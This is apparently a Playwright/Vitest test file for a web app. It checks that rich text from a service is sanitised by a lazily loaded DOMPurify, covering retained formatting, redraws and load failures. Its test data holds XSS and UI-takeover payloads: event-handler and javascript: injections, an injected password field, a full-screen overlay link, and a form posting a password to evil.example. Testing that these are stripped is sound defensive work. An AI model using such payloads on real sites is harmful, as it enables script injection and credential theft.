// Rich text from the service in Chromium: what formatting survives, what is taken out, and that
// content can neither stand in for the app's own controls nor navigate the app's window.
import { readdirSync, readFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Browser, Route } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import {
  type AppSession,
  appStarted,
  DIST,
  type DistServer,
  type Fixtures,
  openApp,
  openFromMain,
} from './harness';
import { fixtureSuite } from './suite';

/**
 * Both variables are filled in by the fixtureSuite callback below, so read them inside tests or in
 * helpers that tests call, not while a describe body is building its tables.
 */
let browser: Browser;
let server: DistServer;

fixtureSuite((b, s) => {
  browser = b;
  server = s;
});

/**
 * Used on both sides of the first case: the data address has to come back character for character.
 * Being inline, the picture needs no route or server file.
 */
const PNG =
  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg==';
/**
 * The results are compared as innerHTML strings, so the order of these attributes matters as much
 * as their values. The empty data-richlink is written with ="" because that is how innerHTML
 * serialises an attribute without a value.
 */
const LINK = 'target="_blank" rel="noopener noreferrer" data-richlink=""';

/** Service text, and what the page holds after drawing it. */
const CASES: Array<[string, string, string]> = [
  [
    'formatting stays',
    `<h2>Programa</h2><p><b>Uno</b>, <em>dos</em> y <u>tres</u></p><ol start="2"><li>a</li></ol><table><tbody><tr><th colspan="2">c</th></tr></tbody></table><img src="${PNG}" alt="logo">`,
    `<h2>Programa</h2><p><b>Uno</b>, <em>dos</em> y <u>tres</u></p><ol start="2"><li>a</li></ol><table><tbody><tr><th colspan="2">c</th></tr></tbody></table><img src="${PNG}" alt="logo">`,
  ],
  [
    'bare formatting, and formatting beside a handler',
    '<p>Uno <b>dos</b><br>tres</p><ul><li>a</li></ul><p><i onmouseover="steal()">cuatro</i></p>',
    '<p>Uno <b>dos</b><br>tres</p><ul><li>a</li></ul><p><i>cuatro</i></p>',
  ],
  ['bare tags left open', '<p><b>abierto', '<p><b>abierto</b></p>'],
  [
    'a web link opens a new window',
    '<a href="https://ok.example/a">ok</a>',
    `<a href="https://ok.example/a" ${LINK}>ok</a>`,
  ],
  ['an injected password field', '<input id="logPwd" name="pwd" value="x">', ''],
  ['an injected note box', '<textarea id="noteBox">nota</textarea>', 'nota'],
  ['an injected wait overlay', '<div class="waitScreen" id="w1">espere</div>', '<div>espere</div>'],
  ['a style sheet', '<style>.backbtnIc{display:none}</style>texto', 'texto'],
  [
    'a link laid over the whole screen',
    '<a href="https://evil.example/" style="position:fixed;inset:0;z-index:99999" class="page pageOn" target="_self">x</a>',
    `<a href="https://evil.example/" ${LINK}>x</a>`,
  ],
  [
    'a form that posts elsewhere',
    '<form action="https://evil.example/steal" method="post"><input type="password" name="p"><button>Enviar</button></form>',
    'Enviar',
  ],
  ['a template', '<template id="t"><b>oculto</b></template>fin', 'fin'],
  [
    'a popover opener',
    '<button popovertarget="loginForm">abrir</button><div popover="" id="p">x</div>',
    'abrir<div>x</div>',
  ],
  [
    'data and aria attributes',
    '<span data-lastpage="main" aria-hidden="true" role="button">s</span>',
    '<span>s</span>',
  ],
  [
    'links that are not web pages',
    '<a href="javascript:alert(1)">j</a><a href="mailto:a@b.c">m</a>',
    '<a>j</a><a>m</a>',
  ],
  [
    'a picture that is not a picture address',
    '<img src="javascript:alert(1)" onerror="window.__hit=1">',
    '<img>',
  ],
];

/**
 * Returns once the app has started and gone idle, so a test's first step does not race the
 * requests of the start. The caller owns the session and has to close it.
 */
async function open(fixtures: Fixtures): Promise<AppSession> {
  const s = await openApp(browser, { url: server.url, fixtures });
  await appStarted(s.page);
  await s.idle();
  return s;
}

const go = openFromMain;

/**
 * Keeps the order of the texts, so the row at position n on the screen belongs to case n. Ids
 * start at 1 and names at 0: the first text becomes id 1, name S0.
 */
const sitesOf = (dscs: string[]) => ({
  records: dscs.map((dsc, i) => ({ id: i + 1, name: `S${i}`, dsc, coords: 'Lugar' })),
});

describe('rich text', () => {
  // Draws every case twice, once as a row of one long list and once alone in the event
  // description, then looks at the whole document for elements or script effects that the texts
  // might have left behind.
  it('keeps formatting and drops what could take over the app, in lists and in single fields', async () => {
    const s = await open({
      'sites/list': { body: sitesOf(CASES.map(([, html]) => html)) },
      'events/entry': { body: { entry: { name: 'E', dsc: '' } } },
    });
    await go(s, 'sites');
    // The list also holds hidden template rows; counting them would shift the comparison with
    // CASES, which goes by position.
    const listed = await s.page.$$eval('#listsites .siteRow:not([hidden]) .siteRowDsc', (els) =>
      els.map((e) => e.innerHTML),
    );
    expect(listed).toEqual(CASES.map(([, , out]) => out));
    // The same rule for a field drawn by itself (the event description).
    for (const [name, html, out] of CASES) {
      // The session's fixtures can be replaced while the app runs: calling entry() again fetches
      // the new text and draws it over the previous case in the same element.
      s.fixtures['events/entry'] = { body: { entry: { name: 'E', dsc: html } } };
      await s.page.evaluate(() => window.app.pages.evdescription.evento.entry());
      await s.idle();
      // The case name is put in both arrays so that a failed comparison says which text broke.
      expect([name, await s.page.$eval('#eventDsc', (e) => e.innerHTML)]).toEqual([name, out]);
    }
    // What the app finds by id and class is still its own.
    const own = await s.page.evaluate(() => ({
      logPwd: [...document.querySelectorAll('#logPwd')].map((e) => !!e.closest('#loginForm')),
      noteBox: [...document.querySelectorAll('#noteBox')].map((e) => !!e.closest('#activitiesentry')),
      overlays: document.querySelectorAll('.waitScreen').length,
      backIcon: getComputedStyle(document.querySelector('#sites .backbtnIc') as Element).display,
      hit: (window as unknown as { __hit?: number }).__hit,
    }));
    // One true per element found: [true] means a single #logPwd exists and it sits in the login
    // form. A surviving injected field would make it [true, false] in some order. The hit value
    // stays undefined unless the onerror handler of the last case has run.
    expect(own).toEqual({
      logPwd: [true],
      noteBox: [true],
      overlays: 0,
      backIcon: expect.not.stringMatching(/none/),
      hit: undefined,
    });
    await s.close();
  });

  it('a tap on a content link opens it in a new window without opener and leaves the app where it was', async () => {
    const s = await open({ 'sites/list': { body: sitesOf(['<a href="https://evil.example/x">aquí</a>']) } });
    // Routed on the context and not on the page, because the link opens a second page and its
    // request has to be answered there too, without a real network.
    await s.context.route('https://evil.example/**', (route) => route.fulfill({ body: 'other site' }));
    await go(s, 'sites');
    const appUrl = s.page.url();
    // The wait is started before the click and awaited after it; started later, it could miss a
    // window that had already opened.
    const popup = s.context.waitForEvent('page');
    await s.page.locator('#listsites .siteRowDsc a').click();
    const win = await popup;
    // A new window can be reported before it has navigated, so its address is awaited before
    // window.opener is read.
    await win.waitForURL('https://evil.example/x');
    expect(await win.evaluate(() => window.opener)).toBeNull();
    // The row under the link did not take the tap, and the app's window did not move.
    expect(s.page.url()).toBe(appUrl);
    expect(await s.page.evaluate(() => document.querySelector('.page.pageOn')?.id)).toBe('sites');
    // No request for a site entry means that the click handler of the row did not act on a tap
    // meant for the link inside it.
    expect(s.sent('sites/entry')).toEqual([]);
    await s.close();
  });
});

describe('rich text drawn again', () => {
  // The same activities are served grouped by day and grouped by site. Both panels have to show
  // the expected texts, and changing the nodes of one must not show up when the list is drawn
  // again.
  it('both agenda views show the same texts cleaned alike, each drawing a copy of its own', async () => {
    const site = { name: '<i>Sala</i> uno' };
    const day = { date: '2027-05-10' };
    const activity = (id: number, dsc: string) => ({
      id,
      name: `A${id}`,
      timefrom: '09:00',
      timeto: '10:00',
      dsc,
      site,
      day,
    });
    const hostile = CASES.map(([, html], i) => activity(i + 1, html));
    // The answer depends on the request: order=0 gets one group headed by the day, anything else
    // gets one group headed by the site. Both groups hold the same activities, so a difference
    // between the panels comes from the drawing.
    const s = await open({
      'activities/list': (req) =>
        req.params.some(([n, v]) => n === 'order' && v === '0')
          ? { body: { records: [{ day, activities: hostile }] } }
          : { body: { records: [{ site, activities: hostile }] } },
    });
    await go(s, 'activities');
    // The group head belongs to the site view; waiting for it makes sure that the second panel is
    // drawn before either is read.
    await s.page.waitForSelector('#siteActsList .actGroupHead');
    const shown = (panel: string) =>
      s.page.$$eval(`#${panel} .actRow:not([hidden]) .actRowDsc`, (els) => els.map((e) => e.innerHTML));
    const expected = CASES.map(([, , out]) => out);
    expect(await shown('dateActsList')).toEqual(expected);
    expect(await shown('siteActsList')).toEqual(expected);
    // The site name in capitals in the site view's head, as sent in the day view's rows.
    expect(await s.page.$eval('#siteActsList .actGroupHead .actGroupTxt', (e) => e.innerHTML)).toBe(
      '<i>SALA</i> UNO',
    );
    // All activities share one site, so the set folds the corners of all rows into a single value.
    // One row drawn differently would add a second element and fail the comparison.
    expect(
      await s.page.$$eval('#dateActsList .actRow:not([hidden]) .actRowCorner', (els) => [
        ...new Set(els.map((e) => e.innerHTML)),
      ]),
    ).toEqual(['<i>Sala</i> uno']);
    // A change to one drawing reaches no later one.
    await s.page.$$eval('#dateActsList .actRowDsc', (els) => {
      // Marks the nodes on the page itself. If the app kept these same nodes for reuse instead of
      // copies, the added word would turn up in the next drawing.
      for (const e of els) e.append('cambiado');
    });
    // Draws again after the marking; the site panel must still equal the expected texts, with no
    // trace of the added word.
    await s.page.evaluate(() => window.app.pages.activities.list(1));
    await s.idle();
    expect(await shown('siteActsList')).toEqual(expected);
    await s.close();
  });
});

describe('fields the service sends as rich text', () => {
  // Holds tags and an entity, and reads the same before and after parsing. A field drawn as plain
  // text would show &lt;i&gt; in its innerHTML, and one escaped twice would show &amp;amp;.
  const RICH = '<i>Caracas</i> &amp; <b>Valencia</b>';
  const home = {
    event: {
      id: 1,
      colors: { first: '1f84fe', second: '8000ff' },
      city: RICH,
      language: 'esp',
      buttons: [{ content: { id: 1 }, title: 'Foro', dsc: 'D', url: '', options: [] }],
    },
  };
  // Here records is a single object and not a list, unlike in the answers for sites and
  // activities.
  const sponsor = { records: { image: '', website: RICH, email: RICH, dsc: 'd' } };
  // The web site is a parameter because the tap test below sends other values through the same
  // panelist.
  const panelist = (website: string) => ({
    entry: { fullname: 'Ana', email: RICH, website, activities: [] },
  });

  // Each row gives a label, the selector of the field, and the steps from the home screen to it.
  // The banner city is already on the home screen, so its steps are empty.
  it.each<[string, string, (s: AppSession) => Promise<void>]>([
    ['the banner city', '#homeScreen .cityEvent', async () => {}],
    [
      'the place line of the sites list',
      '#listsites .siteRow:not([hidden]) .siteRowPlace',
      (s) => go(s, 'sites'),
    ],
    ['the e-mail line of a panelist', '#emailPanelist', (s) => go(s, 'panelistsentry')],
    ['the web-site line of a panelist', '#websitePanelist', (s) => go(s, 'panelistsentry')],
    [
      'the web-site line of a sponsor',
      '#sponsorInfForm .websitePanelist .lineText',
      async (s) => {
        // The sponsor form is reached by calling its entry method directly, so the test does not
        // depend on a sponsor being drawn on the home screen.
        await s.page.evaluate(() => window.app.pages.main.sponsors.entry(1));
        await s.idle();
      },
    ],
    [
      'the e-mail line of a sponsor',
      '#sponsorInfForm .emailPanelist .lineText',
      async (s) => {
        await s.page.evaluate(() => window.app.pages.main.sponsors.entry(1));
        await s.idle();
      },
    ],
  ])('%s shows its markup', async (_name, selector, reach) => {
    // All four answers are served in every run, so the cases differ just in their steps and
    // selector. The coords value carries a bracketed pair after the text, and the expected result
    // lacks it: the place line has to cut "[10,20]" off and keep the markup before it.
    const s = await open({
      'home/entry': { body: home },
      'sites/list': { body: { records: [{ id: 1, name: 'S', dsc: '', coords: `${RICH}[10,20]` }] } },
      'panelists/entry': { body: panelist(RICH) },
      'sponsors/entry': { body: sponsor },
    });
    await s.page.waitForSelector('#homeScreen .cityEvent');
    await reach(s);
    expect(await s.page.$eval(selector, (e) => e.innerHTML)).toBe('<i>Caracas</i> &amp; <b>Valencia</b>');
    await s.close();
  });

  it.each([
    ['<a href="https://ana.example/">Mi sitio</a>', 'https://ana.example/'],
    ['www.ana.example', 'https://www.ana.example/'],
    ['javascript:alert(1)', null],
  ])("a tap on the panelist's web-site line %j opens %s once", async (website, opened) => {
    const s = await open({ 'panelists/entry': { body: panelist(website) } });
    await s.context.route(/ana\.example/, (route) => route.fulfill({ body: 'ana' }));
    await go(s, 'panelistsentry');
    const pages: string[] = [];
    s.context.on('page', (p) => {
      // The address is recorded when the wait ends, whether it succeeds or times out. The second
      // handler also keeps a timed-out wait from becoming an unhandled rejection.
      p.waitForURL(/ana\.example/, { timeout: 5000 }).then(
        () => pages.push(p.url()),
        () => pages.push(p.url()),
      );
    });
    // Two taps at different spots, one near the corner of the line and one at its centre. Each has
    // to open one window, so two entries are expected; if the link and the line both reacted to
    // one tap, there would be more.
    await s.page.locator('#websitePanelist').click({ position: { x: 2, y: 2 } });
    await s.page.locator('#websitePanelist').click();
    // An extra window can't be awaited, because it should not come. The fixed pause gives one time
    // to appear before the count is compared.
    await s.page.waitForTimeout(500);
    expect(pages).toEqual(opened === null ? [] : [opened, opened]);
    await s.close();
  });
});

/** A string of DOMPurify's own code (its Trusted Types policy attribute), kept by minifying. */
const PURIFY_CODE = 'data-tt-policy-suffix';
const assetText = (name: string) => readFileSync(join(DIST, 'assets', name), 'utf8');
/** The build's script file that holds DOMPurify. */
const purifyChunk = () =>
  readdirSync(join(DIST, 'assets')).filter((f) => f.endsWith('.js') && assetText(f).includes(PURIFY_CODE));

describe('DOMPurify loaded after the first script', () => {
  // Works on the built files in DIST without a browser, so the build has to exist and be current.
  // It follows the static imports from the entry script and searches the text of each file reached
  // for the DOMPurify marker.
  it('is a script file of its own: neither the entry script nor what it imports holds it, the offline copy does', () => {
    const html = readFileSync(join(DIST, 'index.html'), 'utf8');
    // Captures the bare file name: src="./assets/index-a.js" gives index-a.js, the form that
    // assetText takes and that the import pattern below captures.
    const entry = /<script type="module"[^>]*src="\.\/assets\/([^"]+)"/.exec(html)?.[1];
    expect(entry).toBeDefined();
    // The entry and every script it imports statically: what runs before the first frame.
    const first = new Set<string>();
    // Walks the import graph depth first. A name is added to the set before its imports are
    // followed, so scripts that import each other do not recurse without end.
    const visit = (name: string) => {
      if (first.has(name)) return;
      first.add(name);
      // Matches import{a}from"./x.js" and import"./x.js" but not import("./x.js"), since the
      // pattern has no place for a parenthesis. That difference is the point of the test: a
      // dynamic import must not count as part of the first load.
      for (const m of assetText(name).matchAll(/import\s*(?:[\w$*{},\s]+from\s*)?["']\.\/([^"']+\.js)["']/g))
        visit(m[1]);
    };
    visit(entry as string);
    // Preloaded modules are fetched along with the page too, so they and their imports count as
    // part of the first load.
    for (const m of html.matchAll(/<link rel="modulepreload"[^>]*href="\.\/assets\/([^"]+)"/g)) visit(m[1]);
    expect([...first].filter((f) => assetText(f).includes(PURIFY_CODE))).toEqual([]);
    const chunk = purifyChunk();
    // There must be exactly one such file, because the checks below, and openHeld further down,
    // look at the first match alone.
    expect(chunk).toHaveLength(1);
    expect(first.has(chunk[0])).toBe(false);
    // The entry loads it by its file name, and the service worker keeps it for offline starts.
    expect(assetText(entry as string)).toContain(`import("./${chunk[0]}")`);
    expect(readFileSync(join(DIST, 'sw.js'), 'utf8')).toContain(`"assets/${chunk[0]}"`);
  });
});

/**
 * The app with DOMPurify's script held back: each request for it waits until the test answers
 * it, with the file (`send`) or as a network failure (`fail`).
 */
async function openHeld(fixtures: Fixtures) {
  // Service workers are blocked because a worker could answer the script request itself, and then
  // the route below would never see it. The context belongs to this helper, so close() has to end
  // both the session and the context.
  const context = await browser.newContext({
    viewport: { width: 360, height: 740 },
    serviceWorkers: 'block',
  });
  const held: Route[] = [];
  let answered = 0;
  const [chunk] = purifyChunk();
  // The handler stores the route and neither continues nor aborts it, which leaves the request
  // pending. It is registered before the app opens, so that even a request made during the start
  // is held.
  await context.route(`**/assets/${chunk}`, (route) => {
    held.push(route);
  });
  const s = await openApp(browser, { url: server.url, fixtures, context });
  await appStarted(s.page);
  await s.idle();
  /** Waits for the next request for DOMPurify and answers it. */
  const answer = async (how: 'send' | 'fail') => {
    // Requests are answered in the order they came, with answered as the index of the next one.
    // After one answer it is 1, so the next call waits until held has two entries and then takes
    // held[1].
    await expect.poll(() => held.length, { timeout: 10000 }).toBeGreaterThan(answered);
    const route = held[answered++];
    if (how === 'send') await route.continue();
    else await route.abort('internetdisconnected');
  };
  const html = (selector: string) => s.page.$eval(selector, (e) => e.innerHTML);
  /** Waits until the element shows `expected`, as the cleaned nodes come in later. */
  const shows = (selector: string, expected: string) =>
    expect.poll(() => html(selector), { timeout: 10000 }).toBe(expected);
  const close = async () => {
    await s.close();
    await context.close();
  };
  // requested is a function because held keeps growing; a number stored here would stay at the
  // count reached when the app opened.
  return { s, answer, html, shows, requested: () => held.length, close };
}

describe('rich text while DOMPurify is on its way', () => {
  // A link and a style sheet need cleaning; until then the text shows its words.
  const LINKED =
    '<p>Uno <a href="https://ok.example/a">enlace</a></p><style>.backbtnIc{display:none}</style>';
  // What shows before cleaning: the text of the paragraph and the link, without tags, and without
  // the contents of the style element.
  const LINKED_WORDS = 'Uno enlace';
  const LINKED_CLEAN = `<p>Uno <a href="https://ok.example/a" ${LINK}>enlace</a></p>`;
  // The onclick is what makes this name need cleaning; the <i> alone is bare formatting and could
  // be drawn at once.
  const SITE = { name: '<i onclick="window.__hit=1">Sala</i> uno' };
  const day = { date: '2027-05-10' };
  const acts = [
    { id: 1, name: 'A1', timefrom: '09:00', timeto: '10:00', dsc: LINKED, site: SITE, day },
    { id: 2, name: 'A2', timefrom: '10:00', timeto: '11:00', dsc: '<b>listo</b>', site: SITE, day },
  ];
  // Builds a new object on each call, because description() below replaces an entry in the
  // session's fixtures and one test must not change the answers of the next.
  const fixtures = (): Fixtures => ({
    'sites/list': { body: sitesOf([LINKED, '<i>ya</i> limpio']) },
    'events/entry': { body: { entry: { name: 'E', dsc: LINKED } } },
    'activities/list': (req) =>
      req.params.some(([n, v]) => n === 'order' && v === '0')
        ? { body: { records: [{ day, activities: acts }] } }
        : { body: { records: [{ site: SITE, activities: acts }] } },
  });
  // The index counts from 0 over the shown rows: siteRow(0) asks for the first child among those
  // that match the "of" selector, so hidden template rows do not shift it.
  const siteRow = (i: number) =>
    `#listsites .siteRow:not([hidden]):nth-child(${i + 1} of .siteRow:not([hidden])) .siteRowDsc`;
  // Serves a new event description and draws it. It returns while the DOMPurify request may still
  // be held, so the element can show just its words at that point.
  const description = async (h: Awaited<ReturnType<typeof openHeld>>, dsc: string) => {
    h.s.fixtures['events/entry'] = { body: { entry: { name: 'E', dsc } } };
    await h.s.page.evaluate(() => window.app.pages.evdescription.evento.entry());
    await h.s.idle();
  };

  it('is not loaded by a start whose home and programme need no cleaning', async () => {
    // The second activity has a bare <b> text, but its site carries the onclick name. Replacing
    // the site leaves a programme in which nothing needs cleaning.
    const bare = { ...acts[1], site: { name: 'Sala <b>uno</b>' } };
    const plain = { ...fixtures(), 'activities/list': { body: { records: [{ day, activities: [bare] }] } } };
    const h = await openHeld(plain);
    await h.s.waitFor('activities/list');
    // The later screens arrive meanwhile; DOMPurify is not asked for.
    await h.s.page.waitForFunction(() => document.getElementById('sites') !== null);
    // That a request does not come can't be awaited, so the test gives it a fixed time to appear
    // before counting.
    await h.s.page.waitForTimeout(1500);
    expect(h.requested()).toBe(0);
    // The first text that needs it asks for it.
    await go(h.s, 'sites');
    // The first site text holds a link and a style sheet, so drawing this list is what triggers
    // the single request.
    await expect.poll(h.requested).toBe(1);
    await h.answer('send');
    await h.shows(siteRow(0), LINKED_CLEAN);
    await h.close();
  });

  it('shows the words at once and the cleaned nodes when it arrives, in lists, single fields and capitals', async () => {
    // Nothing is answered until the first half of the test is over, so all the drawings below
    // happen with the script still pending.
    const h = await openHeld(fixtures());
    // The programme fetched ahead holds texts that need it: it is asked for to clean them.
    await expect.poll(h.requested).toBe(1);
    await go(h.s, 'sites');
    await description(h, LINKED);
    await go(h.s, 'activities');
    await h.s.page.waitForSelector('#siteActsList .actGroupHead');
    // Taken before the answer, over three screens. The sites list and the description can still be
    // read by selector after the app has moved on to the agenda.
    const before = {
      row: await h.html(siteRow(0)),
      bare: await h.html(siteRow(1)),
      description: await h.html('#eventDsc'),
      head: await h.html('#siteActsList .actGroupHead .actGroupTxt'),
      corner: await h.html('#dateActsList .actRow:not([hidden]) .actRowCorner'),
      agenda: await h.s.page.$$eval('#dateActsList .actRow:not([hidden]) .actRowDsc', (els) =>
        els.map((e) => e.innerHTML),
      ),
      // Nothing of the uncleaned markup reached the page.
      leaked: await h.s.page.evaluate(
        () => document.querySelectorAll('[onclick], a[href*="ok.example"], body style').length,
      ),
    };
    // Bare formatting appears with its tags from the start, while texts that need cleaning show
    // words alone. The head is already in capitals but has no <i> yet.
    expect(before).toEqual({
      row: LINKED_WORDS,
      bare: '<i>ya</i> limpio',
      description: LINKED_WORDS,
      head: 'SALA UNO',
      corner: 'Sala uno',
      agenda: [LINKED_WORDS, '<b>listo</b>'],
      leaked: 0,
    });
    // Several texts are waiting by now, yet they share one pending request.
    expect(h.requested()).toBe(1);
    await h.answer('send');
    // This check polls; the ones after it read once. So by the time this row is cleaned, the other
    // waiting texts must have been replaced too.
    await h.shows(siteRow(0), LINKED_CLEAN);
    expect(await h.html('#eventDsc')).toBe(LINKED_CLEAN);
    expect(await h.html('#siteActsList .actGroupHead .actGroupTxt')).toBe('<i>SALA</i> UNO');
    expect(await h.html('#dateActsList .actRow:not([hidden]) .actRowCorner')).toBe('<i>Sala</i> uno');
    expect(
      await h.s.page.$$eval('#dateActsList .actRow:not([hidden]) .actRowDsc', (els) =>
        els.map((e) => e.innerHTML),
      ),
    ).toEqual([LINKED_CLEAN, '<b>listo</b>']);
    // From now on a text is cleaned as it is drawn.
    await description(h, '<img src="javascript:x()" alt="y">');
    // Read without polling: once the script is there, the cleaned nodes have to be in place as
    // soon as the drawing is done. The javascript: source is dropped and the alt text stays.
    expect(await h.html('#eventDsc')).toBe('<img alt="y">');
    expect(h.requested()).toBe(1);
    expect(await h.s.page.evaluate(() => (window as unknown as { __hit?: number }).__hit)).toBeUndefined();
    await h.close();
  });

  // Each row gives a way to draw over #eventDsc while its first text is still waiting, and what
  // must be there at the end. A late result of the first text would show up as LINKED_CLEAN.
  it.each<[string, (h: Awaited<ReturnType<typeof openHeld>>) => Promise<void>, string]>([
    [
      'words written by other code',
      (h) => h.s.page.$eval('#eventDsc', (e) => (e.textContent = 'otro')).then(() => {}),
      'otro',
    ],
    ['bare formatting drawn by the helper', (h) => description(h, '<b>nuevo</b>'), '<b>nuevo</b>'],
    ['a plain text drawn by the helper', (h) => description(h, 'solo palabras'), 'solo palabras'],
    [
      'another text that needs cleaning',
      async (h) => {
        // The later text needs cleaning as well, so it shows its word first. Two results are then
        // due for one element, and the newer has to win.
        await description(h, '<a href="https://b.example/" id="x">b</a>');
        expect(await h.html('#eventDsc')).toBe('b');
      },
      `<a href="https://b.example/" ${LINK}>b</a>`,
    ],
  ])('an element drawn again before it arrives keeps the later drawing: %s', async (_name, redraw, after) => {
    const h = await openHeld(fixtures());
    await go(h.s, 'sites');
    await description(h, LINKED);
    expect(await h.html('#eventDsc')).toBe(LINKED_WORDS);
    await redraw(h);
    await h.answer('send');
    // The row nobody touched gets its cleaned nodes; the redrawn element keeps what came later.
    await h.shows(siteRow(0), LINKED_CLEAN);
    // The site row above served as the signal that the script has arrived and the waiting texts
    // were handled, so this single read would catch a stale result written over the later drawing.
    expect(await h.html('#eventDsc')).toBe(after);
    await h.close();
  });

  it('when it cannot be loaded the words stay, nothing fails, and a later text loads it again', async () => {
    const h = await openHeld(fixtures());
    // Counts the console lines that the app writes for a failed load. The prefix must match the
    // app's own message, or the polls below run out of time.
    const failures = () => h.s.console.filter((l) => l.startsWith('LIMPIADOR NO CARGADO')).length;
    // The attempt for the programme fetched ahead fails.
    await h.answer('fail');
    // The failure has to be registered before the next text is drawn; while an attempt is pending,
    // new texts join it instead of starting another.
    await expect.poll(failures).toBe(1);
    // The first text that needs it asks again; that fails too and the words stay.
    await go(h.s, 'sites');
    expect(await h.html(siteRow(0))).toBe(LINKED_WORDS);
    await h.answer('fail');
    await expect.poll(failures).toBe(2);
    expect(await h.html(siteRow(0))).toBe(LINKED_WORDS);
    expect(await h.html(siteRow(1))).toBe('<i>ya</i> limpio');
    // The next one succeeds, and every text still showing its words gets its cleaned nodes.
    await description(h, LINKED);
    expect(await h.html('#eventDsc')).toBe(LINKED_WORDS);
    await h.answer('send');
    await h.shows('#eventDsc', LINKED_CLEAN);
    // This row was drawn before the second failure and not touched since. It has to be kept as
    // waiting across a failed attempt for the later success to reach it.
    await h.shows(siteRow(0), LINKED_CLEAN);
    expect(h.s.console.filter((l) => l.startsWith('PAGEERROR'))).toEqual([]);
    // Two failed requests and one that was sent: one per attempt, with no retries in between.
    expect(h.requested()).toBe(3);
    await h.close();
  });
});
